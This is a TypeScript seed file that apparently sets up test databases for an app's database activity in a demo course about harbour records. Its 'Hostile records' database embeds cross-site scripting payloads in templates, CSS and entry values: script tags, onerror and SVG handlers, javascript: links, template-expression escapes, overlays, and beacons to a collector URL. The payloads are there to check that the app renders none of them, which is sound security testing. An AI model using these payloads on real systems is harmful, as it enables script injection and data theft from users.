import { COURSE_DEMO_TIME, type CourseSection } from '../../../data/courses';
import { png } from '../../../data/files';
import { ROLES } from '../../../data/profiles';
import { RATING_SCALE_ID } from '../../../data/ratings';
import type { ModuleSeedContext } from '../../module-type';
import type { DatabaseData, DatabaseEntryData, DatabaseFieldData, DatabaseValueData } from './model';

/** The course of the demo databases. */
export const DATABASE_COURSE_ID = 49;
const STUDENT = 3;
const TEACHER = 2;
const AUTHORS = [TEACHER, STUDENT, 10, 11, 12];
const DAY = 86400;

/** The course module of the first database; the others follow. */
export const DATABASE_FIRST_CMID = 4901;
export const DATABASE_GROUP_IDS = { deck: 4901, engine: 4902 } as const;

/** Field ids of the database with every type (its form controls are `f_<id>`). */
export const HARBOUR_FIELDS = {
  vessel: 101,
  tonnage: 102,
  arrived: 103,
  berth: 104,
  cargo: 105,
  flags: 106,
  hull: 107,
  position: 108,
  log: 109,
  website: 110,
  manifest: 111,
  photo: 112,
  sonar: 113,
} as const;

/** How many entries the database with every type holds. */
export const HARBOUR_ENTRIES = 45;
/** Its first entry's id; the others follow. */
export const HARBOUR_FIRST_ENTRY = 1001;

const f = HARBOUR_FIELDS;

const harbourFields: DatabaseFieldData[] = [
  { id: f.vessel, type: 'text', name: 'Vessel', description: 'The ship’s name', required: true },
  { id: f.tonnage, type: 'number', name: 'Tonnage', required: true },
  { id: f.arrived, type: 'date', name: 'Arrived' },
  { id: f.berth, type: 'menu', name: 'Berth', options: ['North', 'South', 'East'] },
  { id: f.cargo, type: 'checkbox', name: 'Cargo', options: ['Grain', 'Coal', 'Timber'] },
  { id: f.flags, type: 'multimenu', name: 'Flags', options: ['Red', 'Blue', 'Green'] },
  { id: f.hull, type: 'radiobutton', name: 'Hull', options: ['Steel', 'Wood'] },
  { id: f.position, type: 'latlong', name: 'Position' },
  { id: f.log, type: 'textarea', name: 'Log', cols: 60, rows: 6 },
  { id: f.website, type: 'url', name: 'Website' },
  { id: f.manifest, type: 'file', name: 'Manifest', maxbytes: 1048576 },
  { id: f.photo, type: 'picture', name: 'Photo', maxbytes: 1048576, width: 320, height: 200, listwidth: 96 },
  { id: f.sonar, type: 'sonar', name: 'Sonar' },
];

const pad = (n: number) => String(n).padStart(2, '0');

function harbourEntry(i: number): DatabaseEntryData {
  const n = i + 1;
  const values: Record<number, DatabaseValueData> = {
    [f.vessel]: { content: `Vessel ${pad(n)}` },
    [f.tonnage]: { content: String(1000 + ((n * 37) % 45) * 100) },
    [f.arrived]: { content: String(COURSE_DEMO_TIME - n * DAY) },
    [f.berth]: { content: ['North', 'South', 'East'][n % 3] },
    [f.cargo]: { content: ['Grain', 'Coal##Timber', 'Timber'][n % 3] },
    [f.flags]: { content: ['Red##Blue', 'Green', 'Blue'][n % 3] },
    [f.hull]: { content: n % 2 ? 'Steel' : 'Wood' },
    [f.position]: { content: (43 + n / 100).toFixed(4), content1: (27.9 + n / 100).toFixed(4) },
    [f.log]: { content: `<p>Log of <strong>vessel ${pad(n)}</strong>.</p>`, content1: '1' },
    [f.website]: { content: `https://ships.example.org/${n}` },
    [f.sonar]: { content: 'ping' },
  };
  if (n === 1) {
    values[f.manifest] = {
      content: 'manifest.txt',
      files: [{ filename: 'manifest.txt', mimetype: 'text/plain', content: Buffer.from('Grain, 200 t.') }],
    };
    values[f.photo] = {
      content: 'ship.png',
      content1: 'A blue ship',
      files: [{ filename: 'ship.png', mimetype: 'image/png', content: png(32, 20, [0, 90, 160]) }],
    };
  }
  return {
    id: HARBOUR_FIRST_ENTRY + i,
    userid: AUTHORS[i % AUTHORS.length],
    groupid: 0,
    timecreated: COURSE_DEMO_TIME - (HARBOUR_ENTRIES - i) * 3600,
    timemodified: COURSE_DEMO_TIME - ((i * 13) % HARBOUR_ENTRIES) * 3600,
    approved: true,
    values,
    tags: n === 1 ? ['ships'] : undefined,
  };
}

/** The database with every field type: its own templates, with a rule that would reach outside if not scoped. */
function harbour(): DatabaseData {
  const actions = '##more## ##edit## ##delete## ##comments##';
  return {
    comments: true,
    perpage: 10,
    fields: harbourFields,
    entries: Array.from({ length: HARBOUR_ENTRIES }, (_, i) => harbourEntry(i)),
    listtemplateheader: '<h2 class="harbour-heading">Vessels in port</h2>',
    listtemplate:
      '<div class="harbour-entry"><h3 class="harbour-name">[[Vessel]]</h3>' +
      '<p class="harbour-line">[[Tonnage]] t · [[Berth]] · [[Arrived]] · ##user##</p>' +
      `<p class="harbour-actions">${actions}</p></div>`,
    listtemplatefooter: '<p class="harbour-footer">End of the list</p>',
    singletemplate:
      '<div class="harbour-single"><h3 class="harbour-name">[[Vessel]]</h3>' +
      '<table class="harbour-table">' +
      harbourFields.map((field) => `<tr><th>${field.name}</th><td>[[${field.name}]]</td></tr>`).join('') +
      '</table><p>##timeadded## ##timemodified## ##userpicture## ##user## ##tags##</p>' +
      '<p>##edit## ##delete##</p></div>',
    addtemplate:
      '<div class="harbour-form">' +
      harbourFields.map((field) => `<div class="harbour-row"><h4>${field.name}</h4>[[${field.name}]]</div>`).join('') +
      '</div>',
    asearchtemplate:
      '<div class="harbour-search">' +
      ['Vessel', 'Tonnage', 'Arrived', 'Berth', 'Cargo'].map((name) => `<p>${name}: [[${name}]]</p>`).join('') +
      '</div>',
    csstemplate: [
      '.harbour-entry { border: 2px solid rgb(0, 90, 160); padding: 4px; }',
      '.harbour-name, ion-title { color: rgb(0, 90, 160); }',
      'body { background-color: rgb(250, 250, 240); }',
      '@media (min-width: 10px) { h2 { color: rgb(160, 40, 0); } }',
    ].join('\n'),
  };
}

/** A database without templates: the app builds them from its fields. */
function plainLog(): DatabaseData {
  const fields: DatabaseFieldData[] = [
    { id: 201, type: 'text', name: 'Topic', required: true },
    { id: 202, type: 'number', name: 'Hours' },
  ];
  return {
    fields,
    entries: [1, 2, 3].map((n) => ({
      id: 2000 + n,
      userid: n === 2 ? STUDENT : TEACHER,
      groupid: 0,
      timecreated: COURSE_DEMO_TIME - n * DAY,
      timemodified: COURSE_DEMO_TIME - n * DAY,
      approved: true,
      values: { 201: { content: `Watch ${n}` }, 202: { content: String(n * 4) } },
    })),
  };
}

/** A database whose entries need approval and are rated. */
function sightings(): DatabaseData {
  return {
    approval: true,
    comments: true,
    assessed: 1,
    scale: RATING_SCALE_ID,
    fields: [
      { id: 301, type: 'text', name: 'Species', required: true },
      { id: 302, type: 'textarea', name: 'Notes' },
    ],
    listtemplate:
      '<div class="sighting">[[Species]] ##user## ##approve## ##disapprove## ##more## ##delete## ##comments##</div>',
    singletemplate:
      '<div class="sighting-single"><h3>[[Species]]</h3>[[Notes]] ##user## ##approve## ##disapprove##</div>',
    entries: [
      { id: 3001, userid: 10, approved: true, species: 'Dolphin' },
      { id: 3002, userid: STUDENT, approved: false, species: 'Seal' },
      { id: 3003, userid: 11, approved: false, species: 'Heron' },
      { id: 3004, userid: TEACHER, approved: true, species: 'Gull' },
    ].map((e, i) => ({
      id: e.id,
      userid: e.userid,
      groupid: 0,
      timecreated: COURSE_DEMO_TIME - (4 - i) * DAY,
      timemodified: COURSE_DEMO_TIME - (4 - i) * DAY,
      approved: e.approved,
      values: { 301: { content: e.species }, 302: { content: `<p>${e.species} seen at dawn.</p>`, content1: '1' } },
    })),
  };
}

/** A database of separate groups: each crew sees its own notes. */
function crewNotes(groups: { deck: number; engine: number }): DatabaseData {
  const note = (id: number, userid: number, groupid: number, text: string): DatabaseEntryData => ({
    id,
    userid,
    groupid,
    timecreated: COURSE_DEMO_TIME - id,
    timemodified: COURSE_DEMO_TIME - id,
    approved: true,
    values: { 401: { content: text } },
  });
  return {
    fields: [{ id: 401, type: 'text', name: 'Note', required: true }],
    entries: [
      note(4001, STUDENT, groups.deck, 'Deck: paint the rail'),
      note(4002, 10, groups.deck, 'Deck: coil the ropes'),
      note(4003, 11, groups.engine, 'Engine: check the oil'),
      note(4004, 13, 0, 'All crews: muster at noon'),
    ],
  };
}

/** A database that asks entries before others' can be seen, and a number of entries to complete. */
function requiredReading(): DatabaseData {
  return {
    requiredentries: 3,
    requiredentriestoview: 1,
    fields: [{ id: 501, type: 'text', name: 'Title', required: true }],
    entries: [
      {
        id: 5001,
        userid: TEACHER,
        groupid: 0,
        timecreated: COURSE_DEMO_TIME - DAY,
        timemodified: COURSE_DEMO_TIME - DAY,
        approved: true,
        values: { 501: { content: 'Tides and currents' } },
      },
    ],
  };
}

const timed = (from: number, to: number): DatabaseData => ({
  timeavailablefrom: from,
  timeavailableto: to,
  fields: [{ id: from ? 601 : 701, type: 'text', name: 'Remark' }],
  entries: [],
});

/**
 * The hostile database: its templates, CSS and values carry script, event handlers, template expressions, blocks
 * of the template compiler, overlays, an `@import` and addresses of the collector. A sound app runs none of it,
 * sends nothing to the collector and covers nothing outside the database's own container.
 */
function hostile(collector: string): DatabaseData {
  const beacon = `${collector}?probe=data`;
  const tricks = [
    `<script>new Image().src=${JSON.stringify(beacon + '&script')}</script>`,
    `<img src="${beacon}&img" onerror="new Image().src='${beacon}&onerror'" alt="">`,
    '<b>{{ constructor.constructor("return document")().title = "hacked" }}</b>',
    '@for (x of [1,2,3]; track x) { <i class="hostile-loop">loop</i> }',
    '@if (true) { <i class="hostile-if">if</i> }',
    '<span (click)="alert(1)" [innerHTML]="\'<b>x</b>\'" *ngIf="true" #ref>bindings</span>',
    `<a href="javascript:new Image().src='${beacon}&href'">a link</a>`,
    '<div class="hostile-overlay" style="position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,0.5)">cover</div>',
    `<iframe src="${beacon}&iframe"></iframe>`,
    `<svg><animate onbegin="new Image().src='${beacon}&svg'"/></svg>`,
  ].join('\n');
  const fields: DatabaseFieldData[] = [
    { id: 801, type: 'text', name: 'Title', required: true },
    { id: 802, type: 'url', name: 'Link' },
    { id: 803, type: 'textarea', name: 'Body' },
  ];
  return {
    comments: true,
    fields,
    listtemplate: `<div class="hostile-entry">[[Title]] [[Link]] [[Body]] ##more## ##delete##\n${tricks}</div>`,
    singletemplate: `<div class="hostile-single">[[Title]] [[Link]] [[Body]]\n${tricks}</div>`,
    addtemplate: `<div class="hostile-form">[[Title]] [[Link]] [[Body]]\n${tricks}</div>`,
    asearchtemplate: `<div class="hostile-search">[[Title]]\n${tricks}</div>`,
    listtemplateheader: tricks,
    listtemplatefooter: '',
    csstemplate: [
      `@import url("${beacon}&import");`,
      `.hostile-entry { background-image: url("${beacon}&css"); }`,
      '.hostile-overlay, .hostile-entry { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; }',
      'html, body, :root { background: rgb(200, 0, 0); }',
      'ion-header, ion-tab-bar { display: none; }',
      '.sticky { position: sticky; top: 0; }',
    ].join('\n'),
    entries: [
      {
        id: 8001,
        userid: 10,
        groupid: 0,
        timecreated: COURSE_DEMO_TIME - DAY,
        timemodified: COURSE_DEMO_TIME - DAY,
        approved: true,
        values: {
          801: {
            content: `Trap {{ 7 * 7 }} @if (true) { x } <script>new Image().src=${JSON.stringify(beacon + '&value')}</script>`,
          },
          802: { content: `javascript:new Image().src='${beacon}&url'` },
          803: {
            content: `<p>Body <img src="${beacon}&body" onerror="new Image().src='${beacon}&bodyerror'" alt="">{{ 6 * 7 }}</p>`,
            content1: '1',
          },
        },
      },
    ],
  };
}

/** The demo course of databases, with a student in the deck crew and the teacher. */
export function seedDatabases(build: ModuleSeedContext['build'], collector: string): void {
  // Dates of the real clock: the course is in progress, so the dashboard's filters count it as the other activity
  // courses.
  const now = Math.floor(Date.now() / 1000);
  const course = build.course({
    id: DATABASE_COURSE_ID,
    fullname: 'Harbour records',
    shortname: 'HARBOUR',
    startdate: now - 30 * DAY,
    enddate: now + 300 * DAY,
  });
  const section: CourseSection = build.section(course, { name: 'Databases', summary: '' });
  // Ids of their own: the builders of the types seeded around this one hand out the same numbers.
  const deck = Object.assign(build.group(course, 'Deck crew', [STUDENT, 10]), { id: DATABASE_GROUP_IDS.deck });
  const engine = Object.assign(build.group(course, 'Engine crew', [11]), { id: DATABASE_GROUP_IDS.engine });
  const add = (name: string, database: DatabaseData, groupmode: 0 | 1 = 0) => {
    const module = build.module(section, {
      modname: 'data',
      name,
      description: `<p>${name}.</p>`,
      groupmode,
      database,
    });
    module.id = DATABASE_FIRST_CMID + section.modules.length - 1;
    module.contextid = 5000 + module.id;
    return module;
  };
  add('Harbour register', harbour());
  add('Plain log', plainLog());
  add('Reviewed sightings', sightings());
  add('Crew notes', crewNotes({ deck: deck.id, engine: engine.id }), 1);
  add('Required reading', requiredReading());
  // Opening and closing times are the real clock's too: the app compares them with its own.
  add('Future records', timed(now + 30 * DAY, 0));
  add('Closed records', timed(0, now - 30 * DAY));
  add('Hostile records', hostile(collector));
  build.enrol(course.id, STUDENT, ROLES.student);
  build.enrol(course.id, TEACHER, ROLES.editingteacher);
  for (const id of [10, 11, 12, 13]) build.enrol(course.id, id, ROLES.student);
}
